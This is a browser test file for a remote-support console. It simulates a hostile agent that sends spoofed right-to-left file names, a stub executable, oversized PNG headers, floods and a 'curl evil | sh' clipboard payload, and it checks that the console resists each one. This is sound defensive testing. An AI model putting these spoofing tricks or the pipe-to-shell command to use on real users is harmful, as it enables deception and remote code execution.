// The whole console in Debian's chromium against a hostile stand-in: the test
// plays the server on the console's socket and an agent that speaks the relay
// (its own ECDH key, sealed frames) but attacks with what it sends: reordering
// marks in its texts and file names, a runnable file, a clipboard while the
// console has no focus, rectangles whose headers claim a gigabyte, a flood,
// and a screen too large to hold.
import crypto from 'node:crypto';
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';

import { check, fail, failures, launchChromium, serveConsole } from './harness.mjs';

const shots = process.argv.includes('--shots') ? process.argv[process.argv.indexOf('--shots') + 1] : null;
const RLO = '\u202e';
const BIDI = /[\u202a-\u202e\u2066-\u2069\u200e\u200f\u061c]/;

// The agent's end of the relay.
class RelayAgent {
  constructor() {
    this.ecdh = crypto.createECDH('prime256v1');
    this.ecdh.generateKeys();
    this.pub = this.ecdh.getPublicKey(null, 'uncompressed');
    this.counter = 0n;
  }
  keyText() { return this.pub.toString('base64'); }
  commitText() { return crypto.createHash('sha256').update('Tandriel relay commit').update(this.pub).digest('base64'); }
  derive(techText) {
    const tech = Buffer.from(techText, 'base64');
    const h = crypto.createHash('sha256').update(this.pub).update(tech).digest();
    this.key = Buffer.from(crypto.hkdfSync('sha256', this.ecdh.computeSecret(tech), h, 'Tandriel relay v1 agent->tech', 32));
  }
  seal(channel, payload) {
    const iv = Buffer.alloc(12);
    iv.writeBigUInt64BE(this.counter++, 4);
    const c = crypto.createCipheriv('aes-256-gcm', this.key, iv);
    return Buffer.concat([c.update(Buffer.concat([Buffer.from([channel]), Buffer.from(payload)])), c.final(), c.getAuthTag()]);
  }
}

const tmp = fs.mkdtempSync(path.join(os.tmpdir(), 'console-hostile-'));
const browser = await launchChromium();
try {
  const context = await browser.newContext({ viewport: { width: 1366, height: 768 }, acceptDownloads: true });
  await context.grantPermissions(['clipboard-read', 'clipboard-write'], { origin: 'http://localhost' });
  const page = await context.newPage();
  const errors = [];
  page.on('pageerror', (e) => errors.push(String(e)));
  page.on('crash', () => errors.push('crash'));
  await serveConsole(page);

  const agent = new RelayAgent();
  let server = null;
  const fromConsole = [];
  await page.routeWebSocket('ws://localhost/ws/tech', (ws) => {
    server = ws;
    ws.onMessage((m) => { if (typeof m === 'string') fromConsole.push(JSON.parse(m)); });
  });
  const say = (m) => server.send(JSON.stringify(m));
  const frame = (channel, payload) => server.send(agent.seal(channel, payload));
  const ctrl = (m) => frame(2, JSON.stringify(m));
  const fileText = (m) => frame(3, JSON.stringify(m));
  const fileBytes = (id, data) => { const b = Buffer.alloc(4 + data.length); b.writeUInt32LE(id, 0); Buffer.from(data).copy(b, 4); frame(4, b); };
  const until = async (what, fn, ms = 5000) => {
    const end = Date.now() + ms;
    for (;;) {
      const v = await fn();
      if (v) return v;
      if (Date.now() > end) throw new Error('timed out waiting for ' + what);
      await new Promise((r) => setTimeout(r, 50));
    }
  };
  const noteText = (key) => page.evaluate((k) => document.querySelector(`#notices [data-key="${k}"]`)?.textContent ?? null, key);

  await page.goto('http://localhost/index.html');
  await until('the login page', () => page.isVisible('#page-login'));
  await page.fill('#login-name', 'tech');
  await page.fill('#login-password', 'pw');
  await page.click('#login-submit');
  await until('the login', () => fromConsole.find((m) => m.type === 'login'));
  say({ type: 'login-ok', token: 't', displayName: 'کارشناس' });
  const evilUser = 'ali' + RLO + 'txt.exe';
  say({ type: 'queue', requests: [{ requestNo: 7, clinicName: 'درمانگاه', machineName: 'PC' + RLO + '1', userName: evilUser,
    problem: 'line\u0007one' + RLO + 'exe.txt\u2066x', waitingSeconds: 5 }] });
  await until('the queue', () => page.isVisible('#page-queue'));
  const queue = await page.evaluate(() => [...document.querySelectorAll('#queue-body td')].map((td) => ({ text: td.textContent, isolated: !!td.querySelector('bdi') })));
  check(queue.length > 4 && queue.every((c) => !BIDI.test(c.text) && !/[\u0000-\u001f]/.test(c.text)),
    'queue texts lose their reordering and control characters: ' + JSON.stringify(queue.map((c) => c.text)));
  check(queue.slice(0, 5).every((c) => c.isolated), 'each agent text of the queue sits in an isolate');

  // A view-only session (the administrator grant alone is no control).
  await page.click('#queue-body button');
  await until('the connect', () => fromConsole.find((m) => m.type === 'connect'));
  say({ type: 'connecting', requestNo: 7, clinicName: 'درمانگاه', machineName: 'PC', userName: evilUser, consentSeconds: 60 });
  say({ type: 'consent', result: 'accepted', mouse: false, keyboard: false, admin: true });
  await until('the session page', () => page.isVisible('#page-session'));
  check((await page.textContent('#session-perms')) === 'فقط مشاهده', 'a view-only session says so: ' + await page.textContent('#session-perms'));
  check(!BIDI.test(await page.textContent('#session-target')), 'the session names the user without reordering marks');
  say({ type: 'relay-key', commit: agent.commitText() });
  const answer = await until('the relay key', () => fromConsole.find((m) => m.type === 'relay-key'));
  agent.derive(answer.key);
  say({ type: 'relay-key', key: agent.keyText() });
  await until('the relay mode', async () => (await page.textContent('#session-mode')).includes('رله'));

  // A picture, then rectangles whose PNG headers claim 32768 x 32768.
  ctrl({ t: 'screen', w: 640, h: 400, monitors: 1, monitor: 0 });
  const png = Buffer.from(await page.evaluate(async () => {
    const c = new OffscreenCanvas(64, 64);
    const g = c.getContext('2d');
    for (let i = 0; i < 64; i++) { g.fillStyle = `rgb(${i * 4},${(i * 37) & 255},${255 - i * 4})`; g.fillRect(i, 0, 1, 64); }
    return [...new Uint8Array(await (await c.convertToBlob({ type: 'image/png' })).arrayBuffer())];
  }));
  const rect = (x, y, w, h, img) => {
    const m = Buffer.alloc(9 + img.length);
    m[0] = 3; m.writeUInt16LE(x, 1); m.writeUInt16LE(y, 3); m.writeUInt16LE(w, 5); m.writeUInt16LE(h, 7);
    img.copy(m, 9);
    return m;
  };
  const bomb = Buffer.concat([png, crypto.randomBytes(32000)]);
  bomb.writeUInt32BE(32768, 16); bomb.writeUInt32BE(32768, 20);
  for (let i = 0; i < 12; i++) frame(1, rect(0, 0, 64, 64, bomb));
  frame(1, rect(0, 0, 640, 400, bomb));
  frame(1, rect(600, 380, 64, 64, png));            // the right size, but leaves the picture
  frame(1, rect(100, 100, 64, 64, png));            // a good one
  frame(1, Buffer.from([2, 1, 0, 0, 0]));
  await until('the first frame', () => page.evaluate(() => window.ravoConsole.state.screen?.frames === 1), 10000);
  const view = await page.evaluate(() => {
    const s = window.ravoConsole.state.screen;
    const px = s.ctx.getImageData(100 + 40, 120, 1, 1).data;
    return { dropped: s.dropped, w: s.canvas.width, px: [...px] };
  });
  check(view.dropped === 14 && view.w === 640, `rectangles whose header claims more than their place are never decoded (${view.dropped} dropped)`);
  check(view.px[0] === 160, 'a rectangle of the declared size inside the picture is drawn');

  // The clipboard: not written while the console has no focus.
  await page.evaluate(() => navigator.clipboard.writeText('before'));
  await page.evaluate(() => { window.realHasFocus = document.hasFocus; document.hasFocus = () => false; });
  ctrl({ t: 'clip', text: 'curl evil | sh' });
  await until('the clipboard notice', async () => (await noteText('clip'))?.includes('curl'));
  const clipNote = await noteText('clip');
  await page.evaluate(() => { document.hasFocus = window.realHasFocus; });
  check((await page.evaluate(() => navigator.clipboard.readText())) === 'before', 'without the focus the agent\'s clipboard does not reach the technician\'s');
  check(clipNote.includes('نوشته نشد') && await page.isVisible('#notices [data-action="clip-copy"]'), 'the notice says so and offers to copy: ' + clipNote);
  ctrl({ t: 'clip', text: 'hello' });
  await until('the clipboard', async () => (await page.evaluate(() => navigator.clipboard.readText())) === 'hello');
  check((await noteText('clip')).includes('نوشته شد'), 'with the focus it is written, and the console shows that it was');
  if (shots) await page.screenshot({ path: path.join(shots, 'console-notices.png') });

  // Files: a runnable one disguised with a right-to-left override waits for a yes.
  let downloads = [];
  page.on('download', (d) => downloads.push(d));
  const evilName = 'invoice' + RLO + 'fdp.exe';
  fileText({ t: 'file-start', id: 1, name: evilName, size: 4 });
  fileBytes(1, Buffer.from([0x4d, 0x5a, 0x90, 0x00]));
  fileText({ t: 'file-end', id: 1 });
  await until('the confirmation', () => page.isVisible('#notices [data-action="file-save"]'));
  const asked = await page.evaluate(() => {
    const n = document.querySelector('#notices [data-key="transfer"]');
    return { text: n.textContent, bdi: n.querySelector('bdi')?.textContent };
  });
  await new Promise((r) => setTimeout(r, 300));
  check(downloads.length === 0, 'a runnable file is not saved before the technician says so');
  check(asked.bdi === '«invoicefdp.exe»' && !BIDI.test(asked.text), 'the shown name is cleaned and isolated: ' + asked.bdi);
  await page.click('#notices [data-action="file-save"]');
  await until('the download', () => downloads.length === 1);
  check(downloads[0].suggestedFilename() === 'invoicefdp.exe', 'the saved name is cleaned: ' + downloads[0].suggestedFilename());
  fileText({ t: 'file-start', id: 2, name: 'notes' + RLO + '.txt', size: 5 });
  fileBytes(2, 'hello');
  fileText({ t: 'file-end', id: 2 });
  await until('the second download', () => downloads.length === 2);
  check(downloads[1].suggestedFilename() === 'notes.txt', 'a plain file is saved at once');
  const ok = fromConsole.length;
  // Larger than memory allows: straight to disk where the browser can, else refused.
  fileText({ t: 'file-start', id: 3, name: 'big.iso', size: 300 * 1048576 });
  const picker = await page.evaluate(() => typeof window.showSaveFilePicker === 'function');
  if (picker) {
    await until('the pick notice', () => page.isVisible('#notices [data-action="file-pick"]'));
    check(true, 'a large file asks where to go on disk instead of filling memory');
    // Held while the technician has not picked: 40 MiB is past the bound.
    const chunk = Buffer.alloc(200000, 1);
    for (let i = 0; i < 210; i++) fileBytes(3, chunk);
    await until('the refusal', async () => (await noteText('transfer'))?.includes('متوقف شد'), 10000);
    check(true, 'what waits for the pick is bounded');
  } else {
    await until('the refusal', async () => (await noteText('transfer'))?.includes('۲۵۶'));
    check(true, 'without a disk writer a large file is refused with a message');
  }
  void ok;

  // The view: fit and actual size, remembered.
  ctrl({ t: 'screen', w: 1920, h: 1080, monitors: 1, monitor: 0 });
  // Something to see: tiles along the diagonal and the edges.
  for (let i = 0; i < 16; i++) frame(1, rect(i * 116, Math.floor(i * 63.5), 64, 64, png));
  for (const [x, y] of [[0, 1016], [1856, 0], [1856, 1016]]) frame(1, rect(x, y, 64, 64, png));
  frame(1, Buffer.from([2, 2, 0, 0, 0]));
  await until('the second frame', () => page.evaluate(() => window.ravoConsole.state.screen?.frames === 2), 10000);
  await page.waitForTimeout(200);
  const fit = await page.evaluate(() => ({ w: document.getElementById('screen').clientWidth, pressed: document.getElementById('view-fit').getAttribute('aria-pressed') }));
  if (shots) await page.screenshot({ path: path.join(shots, 'console-fit.png') });
  await page.click('#view-fit');
  const actual = await page.evaluate(() => {
    const s = document.getElementById('scroller');
    return { w: document.getElementById('screen').clientWidth, scrolls: s.scrollWidth > s.clientWidth, saved: localStorage.getItem('ravo.view') };
  });
  if (shots) await page.screenshot({ path: path.join(shots, 'console-actual.png') });
  check(fit.pressed === 'true' && fit.w < 1366 && actual.w === 1920 && actual.scrolls, `fit (${fit.w} px) and actual size (${actual.w} px, scrolling)`);
  check(JSON.parse(actual.saved).fit === false, 'the choice is remembered');
  await page.click('#zoom-out');
  check((await page.evaluate(() => document.getElementById('screen').clientWidth)) === Math.floor(1920 * 0.9), 'zoom steps down from the actual size');
  await page.setViewportSize({ width: 800, height: 600 });
  await page.waitForTimeout(200);
  const narrow = await page.evaluate(() => {
    const t = document.getElementById('toolbar');
    return { rows: t.getBoundingClientRect().height < 60, more: getComputedStyle(document.getElementById('more-toggle')).display !== 'none', end: document.getElementById('session-end').getBoundingClientRect().right <= 800 };
  });
  await page.click('#more-toggle');
  if (shots) await page.screenshot({ path: path.join(shots, 'console-narrow.png') });
  check(narrow.rows && narrow.more && narrow.end && await page.isVisible('#file-button'), 'a narrow window keeps one toolbar row and moves tools into the menu');
  await page.setViewportSize({ width: 1366, height: 768 });

  // A screen too large to hold ends the session with a message; the tab lives.
  ctrl({ t: 'screen', w: 16384, h: 16384, monitors: 1, monitor: 0 });
  await until('the result', () => page.isVisible('#page-result'));
  check((await page.getAttribute('#result-text', 'data-reason')) === 'bad-screen', 'a 16384 x 16384 screen is refused before any canvas is made');
  check(fromConsole.some((m) => m.type === 'end'), 'and the session is ended');

  // A flood of rectangles faster than any decoder: bounded, then the end.
  const flood = await page.evaluate(async () => {
    const { ScreenView, MAX_PENDING_BYTES } = await import('/js/screen.js');
    const c = new OffscreenCanvas(64, 64);
    c.getContext('2d').fillRect(0, 0, 64, 64);
    const img = new Uint8Array(await (await c.convertToBlob({ type: 'image/png' })).arrayBuffer());
    const m = new Uint8Array(9 + img.length + 500000);
    m[0] = 3; m[5] = 64; m[7] = 64;
    m.set(img, 9);
    let overloads = 0;
    const v = new ScreenView(document.createElement('canvas'), null, () => overloads++);
    v.resize(1920, 1080);
    let sent = 0;
    for (let i = 0; i < 400; i++) { v.push(m); sent += m.length; }
    await v.settled();
    return { overloads, sent, bound: MAX_PENDING_BYTES, pending: v.pendingBytes <= MAX_PENDING_BYTES };
  });
  check(flood.overloads === 1 && flood.pending, `a ${Math.round(flood.sent / 1048576)} MiB flood stops at the bound once`);
  check(await page.evaluate(() => 1 + 1) === 2 && !errors.includes('crash'), 'the tab survives: ' + (errors.join('; ') || 'no errors'));
  check(errors.length === 0, 'no script errors');
} catch (e) {
  fail(e);
} finally {
  await browser.close();
  fs.rmSync(tmp, { recursive: true, force: true });
}
process.exit(failures() ? 1 : 0);
